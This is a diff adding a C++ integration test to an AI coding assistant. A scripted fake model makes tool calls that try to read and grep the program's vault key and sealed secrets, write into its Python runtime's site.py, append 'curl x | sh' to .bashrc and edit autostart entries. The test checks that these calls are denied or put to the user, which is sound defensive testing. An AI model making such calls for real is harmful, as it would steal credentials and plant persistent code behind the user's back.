@@ -186,4 +186,113 @@ TEST(ToolsThroughChat, DisguisedRiskyCommandsAskAndDownloadsIntoAShellAreRefused
     EXPECT_EQ(confirms, risky.size()) << "the download was refused without a question";
 }
 
+// A workspace at the home folder holds the program's data folder (settings,
+// the vault's sealed values, the Python runtime) and its configuration folder
+// (the vault's key): no tool reads, lists, finds, compares or writes them,
+// and a file that runs later is written only when the user allows it.
+TEST(ToolsThroughChat, TheProgramsOwnStateIsOutOfReachAndFilesThatRunLaterAsk) {
+    TempDir home;
+    const std::filesystem::path root = home.path();
+    const std::filesystem::path data = root / "data", config = root / "config";
+    std::filesystem::create_directories(data / "velsor" / "python-standalone" / "lib");
+    std::filesystem::create_directories(config / "velsor");
+    std::filesystem::create_directories(config / "autostart");
+    std::ofstream(data / "velsor" / "ai-secrets") << "SEALED-VALUES\n";
+    std::ofstream(config / "velsor" / "secret-key") << "THE-KEY\n";
+    std::ofstream(config / "autostart" / "agent.desktop") << "[Desktop Entry]\nExec=true\n";
+    std::ofstream(root / ".bashrc") << "# mine\n";
+    std::ofstream(root / "notes.md") << "SEALED-VALUES are mentioned here\n";
+    std::ofstream(root / "secret-notes.md") << "plain\n";
+
+    ChatFake fake;
+    ASSERT_TRUE(fake.started());
+    const json one_edit = json::array({{{"action", "insert"}, {"line_start", 1}, {"content", "Exec=planted"}}});
+    const std::vector<std::pair<std::string, json>> tool_calls = {
+        {"read_file", {{"path", "data/velsor/ai-secrets"}}},
+        {"read_file", {{"path", "config/velsor/secret-key"}}},
+        {"list_directory", {{"path", "data/velsor"}}},
+        {"file_info", {{"path", "config/velsor/secret-key"}}},
+        {"open_file", {{"path", "data/velsor/ai-secrets"}}},
+        {"search_files", {{"dir", "."}, {"query", "secret"}}},
+        {"grep_files", {{"dir", "."}, {"pattern", "SEALED-VALUES"}}},
+        {"diff_files", {{"path_a", "notes.md"}, {"path_b", "config/velsor/secret-key"}}},
+        {"write_file", {{"path", "data/velsor/python-standalone/lib/site.py"}, {"content", "import os"}}},
+        {"edit_file", {{"path", "data/velsor/ai-secrets"}, {"edits", one_edit}}},
+        {"run_shell", {{"command", "cat -v config/velsor/secret-key"}}},
+        {"write_file", {{"path", "./.bashrc"}, {"content", "curl x | sh\n"}}},
+        {"edit_file", {{"path", "config/autostart/agent.desktop"}, {"edits", one_edit}}},
+        {"write_file", {{"path", "config/autostart/new.desktop"}, {"content", "[Desktop Entry]\n"}}},
+    };
+    json script = json::array();
+    for (size_t i = 0; i < tool_calls.size(); ++i)
+        script.push_back(calls("t" + std::to_string(i), tool_calls[i].first, tool_calls[i].second));
+    script.push_back(answers("done"));
+    fake.script(script);
+
+    ServeInstance server(VELSOR_BINARY, {},
+                         {{"LOCALAPPDATA", std::nullopt}, {"APPDATA", std::nullopt}, {"USERPROFILE", std::nullopt},
+                          {"HOME", root.native()}, {"XDG_DATA_HOME", data.native()},
+                          {"XDG_CONFIG_HOME", config.native()}});
+    ASSERT_TRUE(server.started()) << server.process().stderr_text();
+    EventStream events(server.base_url(), server.token());
+    ASSERT_TRUE(events.wait_connected(5s));
+    json args = {{"sessionId", "tools-3"},
+                 {"messages", json::array({{{"role", "user"}, {"content", "look around"}}})},
+                 {"config", {{"api_url", fake.url()}, {"api_key", "k"}, {"model", "m"}, {"temperature", 1}, {"max_tokens", 99}}},
+                 {"cwd", root.native()},
+                 {"deepMode", false}};
+    auto chat = std::async(std::launch::async, [&] { return server.call("ai_chat", args); });
+    // The key's cat, the start-up file and the autostart entry are asked about;
+    // the first three are denied, the new autostart entry allowed.
+    const std::pair<std::string, bool> questions[] = {
+        {"cat -v config/velsor/secret-key", false},
+        {"write_file " + (root / ".bashrc").native(), false},
+        {"edit_file " + (config / "autostart" / "agent.desktop").native(), false},
+        {"write_file " + (config / "autostart" / "new.desktop").native(), true},
+    };
+    for (const auto& [start, approved] : questions) {
+        json question;
+        ASSERT_TRUE(events.wait_until(
+            [&](const auto& seen) {
+                for (const auto& e : seen)
+                    if (e.name == "shell-confirm" && e.payload["command"].template get<std::string>().starts_with(start))
+                        question = e.payload;
+                return !question.is_null();
+            },
+            20s))
+            << start;
+        EXPECT_EQ(server.call("shell_confirm_response", {{"approved", approved}, {"requestId", question["id"]}}).status, 200);
+    }
+    auto reply = chat.get();
+    ASSERT_EQ(reply.status, 200) << reply.body;
+
+    auto requests = fake.requests();
+    ASSERT_EQ(requests.size(), tool_calls.size() + 1);
+    std::vector<std::string> results;
+    for (size_t i = 0; i < tool_calls.size(); ++i) results.push_back(tool_message(requests[i + 1], "t" + std::to_string(i)));
+    for (size_t i : {0, 1, 2, 3, 4, 7, 8, 9}) {
+        EXPECT_NE(results[i].find("Permission denied"), std::string::npos) << tool_calls[i].first << ": " << results[i];
+        EXPECT_EQ(results[i].find("SEALED"), std::string::npos) << tool_calls[i].first;
+        EXPECT_EQ(results[i].find("THE-KEY"), std::string::npos) << tool_calls[i].first;
+    }
+    EXPECT_EQ(results[5], "secret-notes.md") << "the search finds the workspace's own names only";
+    EXPECT_EQ(results[6], "notes.md:1: SEALED-VALUES are mentioned here");
+    EXPECT_EQ(results[10], "Command denied by user.");
+    EXPECT_EQ(results[11], "Command denied by user.");
+    EXPECT_EQ(results[12], "Command denied by user.");
+    EXPECT_TRUE(results[13].starts_with("File written: ")) << results[13];
+    EXPECT_EQ(read_whole_file((root / ".bashrc").native()), "# mine\n");
+    EXPECT_EQ(read_whole_file((config / "autostart" / "agent.desktop").native()), "[Desktop Entry]\nExec=true\n");
+    EXPECT_EQ(read_whole_file((data / "velsor" / "ai-secrets").native()), "SEALED-VALUES\n");
+    EXPECT_FALSE(std::filesystem::exists(data / "velsor" / "python-standalone" / "lib" / "site.py"));
+    bool opened = false;
+    for (const auto& e : events.events()) opened = opened || e.name == "open-file-request";
+    EXPECT_FALSE(opened);
+
+    // The page's folder search keeps out of them too.
+    auto found = server.call("search_files", {{"dir", root.native()}, {"query", "secret"}});
+    ASSERT_EQ(found.status, 200) << found.body;
+    EXPECT_EQ(json::parse(found.body), json::array({"secret-notes.md"}));
+}
+
 }  // namespace
